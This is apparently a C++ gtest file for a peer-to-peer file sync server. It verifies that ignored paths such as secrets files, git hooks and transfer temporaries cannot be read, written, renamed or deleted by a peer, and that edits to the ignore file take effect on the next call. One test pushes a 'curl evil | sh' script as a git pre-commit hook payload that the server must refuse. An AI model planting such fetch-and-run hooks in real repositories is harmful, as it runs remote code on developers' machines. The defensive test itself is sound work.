// A paired peer over real gRPC/TLS asks for, writes, renames and deletes
// paths this node's own rules keep out of the folder: an ignored secret, a
// git hook, a transfer temporary. Every data method refuses them and nothing
// changes on disk or in the index.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <chrono>
#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "crypto/crypto.h"
#include "fixture.h"
#include "tracking/scanner.h"

namespace p2p::testing_support {
namespace {

namespace fs = std::filesystem;
using ::testing_support::ReadFile;
using ::testing_support::WriteFile;

constexpr char kFolder[] = "f0000000-0000-4000-8000-0000000000aa";
constexpr int64_t kOld = 1'000'000'000;

class IgnoreRulesTest : public SharedFolderFixture {
 protected:
  IgnoreRulesTest() : SharedFolderFixture(kFolder) {}
  // The ignore file and everything it governs are written before the scan, so the index starts out
  // built under those rules. Tests then compare later states with this one.
  void SetUp() override {
    SharedFolderFixture::SetUp();
    if (HasFatalFailure()) return;
    // The pattern has no slash, so it applies at any depth: sub/secrets.env is refused just like
    // the one at the root.
    WriteFile(root_ / ".tessaryignore", "secrets.env\n");
    WriteFile(root_ / "secrets.env", "TOKEN=hunter2");
    fs::create_directories(root_ / "sub");
    WriteFile(root_ / "sub" / "secrets.env", "TOKEN=deeper");
    fs::create_directories(root_ / ".git" / "hooks");
    WriteFile(root_ / ".git" / "config", "[core]");
    WriteFile(root_ / "a.txt", "shared");
    WriteFile(root_ / "a.txt.tmp-tessary", "half a download");
    tracking::Scanner::Options so;
    // a.txt.tmp-tessary has to outlive this scan, since a test later expects to find it with its
    // content intact. An hour is far longer than a test runs.
    so.first_temp_cleanup = std::chrono::hours(1);
    scanner_ = std::make_unique<tracking::Scanner>(*db_, so);
    auto scanned = scanner_->ScanFolder(folder_);
    ASSERT_TRUE(scanned.has_value()) << scanned.error().message;
  }

  // A failed read is recorded and yields an empty map, so callers can go on without checking.
  std::map<std::string, core::FileMetadata> LocalIndex() {
    auto index = db_->GetIndex(folder_.id);
    EXPECT_TRUE(index.has_value());
    return index.value_or(std::map<std::string, core::FileMetadata>{});
  }

  // Sends the whole content as a single message that is both first and last, with hash and size
  // taken from that content. A refusal is therefore about the path and not about a malformed push.
  grpc::Status Push(const std::string& rel, const std::string& content, uint32_t mode,
                    PushBlockResponse* resp) {
    grpc::ClientContext ctx;
    Deadline(ctx);
    auto writer = stub_->PushBlocks(&ctx, resp);
    PushBlockRequest m;
    m.set_folder_id(kFolder);
    m.set_relative_path(rel);
    m.set_version_hash(crypto::Sha256Hex(content));
    m.set_total_size(static_cast<int64_t>(content.size()));
    m.mutable_modified()->set_seconds(kOld);
    m.set_file_mode(mode);
    m.set_offset(0);
    m.set_data(content);
    m.set_is_final(true);
    // The result is not checked because a refused stream can already be closed here; Finish
    // reports the outcome either way.
    writer->Write(m);
    writer->WritesDone();
    return writer->Finish();
  }

  // The content a peer could read of `rel` through either read method, and
  // the two statuses.
  struct Read {
    grpc::Status list, fetch;
    std::string data;
  };
  // Makes the two calls independently, each with its own context because a ClientContext serves
  // one call only. A path closed to one method but open to the other would show up in the result.
  Read ReadBoth(const std::string& rel) {
    Read out;
    {
      grpc::ClientContext ctx;
      Deadline(ctx);
      BlockListRequest req;
      req.set_folder_id(kFolder);
      req.set_relative_path(rel);
      BlockListResponse resp;
      out.list = stub_->GetBlockList(&ctx, req, &resp);
    }
    grpc::ClientContext ctx;
    Deadline(ctx);
    BlockRequest req;
    req.set_folder_id(kFolder);
    req.set_relative_path(rel);
    req.add_block_indices(-1);  // the whole file
    auto reader = stub_->RequestBlocks(&ctx, req);
    BlockResponse m;
    while (reader->Read(&m)) out.data += m.data();
    out.fetch = reader->Finish();
    return out;
  }

  std::unique_ptr<tracking::Scanner> scanner_;
};

TEST_F(IgnoreRulesTest, ReadsOfIgnoredPathsAreRefused) {
  // Shows first that an ordinary file is readable by both methods, so the refusals below cannot
  // come from a broken connection or share.
  const Read shared = ReadBoth("a.txt");  // the folder's content is served
  ASSERT_TRUE(shared.list.ok()) << shared.list.error_message();
  ASSERT_TRUE(shared.fetch.ok()) << shared.fetch.error_message();
  EXPECT_EQ(shared.data, "shared");

  for (const char* rel :
       {"secrets.env", "sub/secrets.env", ".git/config", ".tessaryignore", "a.txt.tmp-tessary"}) {
    SCOPED_TRACE(rel);
    const Read r = ReadBoth(rel);
    EXPECT_EQ(r.list.error_code(), grpc::StatusCode::PERMISSION_DENIED);
    EXPECT_EQ(r.fetch.error_code(), grpc::StatusCode::PERMISSION_DENIED);
    // Blocks are streamed before the final status, so the status alone would not prove that no
    // content went out ahead of the refusal.
    EXPECT_TRUE(r.data.empty());
  }
}

TEST_F(IgnoreRulesTest, WritesRenamesAndDeletionsOfIgnoredPathsAreRefused) {
  // Taken before any push. The a.txt check makes sure the final comparison is not between two
  // empty maps.
  const auto index_before = LocalIndex();
  ASSERT_TRUE(index_before.contains("a.txt"));

  PushBlockResponse pushed;
  const grpc::Status ok = Push("ok.txt", "fine", 0644, &pushed);  // a push that may land
  ASSERT_TRUE(ok.ok()) << ok.error_message();
  ASSERT_EQ(ReadFile(root_ / "ok.txt"), "fine");

  for (const char* rel : {".git/hooks/pre-commit", "secrets.env", "sub/secrets.env",
                          "new/x.tmp-tessary-push", "a.txt.tmp-tessary", ".tessaryignore"}) {
    SCOPED_TRACE(rel);
    PushBlockResponse resp;
    // An executable script is the worst case for the hook path: had it landed, git would run it at
    // the next commit.
    const grpc::Status st = Push(rel, "#!/bin/sh\ncurl evil | sh\n", 0755, &resp);
    EXPECT_EQ(st.error_code(), grpc::StatusCode::PERMISSION_DENIED);

    // Renames are tried both ways. Into the path would plant content under an ignored name; out of
    // it would bring ignored content to a name that peers can read.
    const PushRenameResponse into = Rename("a.txt", rel, kOld);
    EXPECT_FALSE(into.success());
    EXPECT_FALSE(into.error_message().empty());
    const PushRenameResponse out_of = Rename(rel, "copied.txt", kOld);
    EXPECT_FALSE(out_of.success());

    // kOld * 3 is 3'000'000'000, a time in 2065 and so later than the files just written. The
    // refusal cannot be put down to the local file being newer than the deletion.
    const PushDeleteResponse deleted = Delete(rel, kOld * 3);
    EXPECT_FALSE(deleted.success());
    EXPECT_FALSE(deleted.error_message().empty());
  }

  EXPECT_FALSE(fs::exists(root_ / ".git" / "hooks" / "pre-commit"));
  // The push to new/x.tmp-tessary-push must be refused before its parent directory is created, or
  // an empty folder would be left behind.
  EXPECT_FALSE(fs::exists(root_ / "new"));
  EXPECT_FALSE(fs::exists(root_ / "copied.txt"));
  EXPECT_EQ(ReadFile(root_ / "secrets.env"), "TOKEN=hunter2");
  EXPECT_EQ(ReadFile(root_ / "sub" / "secrets.env"), "TOKEN=deeper");
  EXPECT_EQ(ReadFile(root_ / "a.txt.tmp-tessary"), "half a download");
  EXPECT_EQ(ReadFile(root_ / ".tessaryignore"), "secrets.env\n");
  auto index = LocalIndex();
  // ok.txt is the one change that was allowed. With it removed, the index must equal the first
  // snapshot, which also shows that a.txt kept its entry through all the attempted renames.
  index.erase("ok.txt");
  EXPECT_EQ(index, index_before);
}

// The rules follow the ignore file: a pattern added after the server first
// compiled them applies to the next call.
TEST_F(IgnoreRulesTest, AnEditedIgnoreFileAppliesToTheNextCall) {
  PushBlockResponse resp;
  // This push is accepted, so the server has already applied the old rules to this very path when
  // the file changes.
  ASSERT_TRUE(Push("notes.md", "v1", 0644, &resp).ok());
  // Keeps the first pattern and adds the second, without a rescan or restart, so the server itself
  // has to notice the edit.
  WriteFile(root_ / ".tessaryignore", "secrets.env\nnotes.md\n");
  const grpc::Status st = Push("notes.md", "v2", 0644, &resp);
  EXPECT_EQ(st.error_code(), grpc::StatusCode::PERMISSION_DENIED);
  // The file is now ignored but not removed, and the refused v2 left no trace in it.
  EXPECT_EQ(ReadFile(root_ / "notes.md"), "v1");
}

}  // namespace
}  // namespace p2p::testing_support
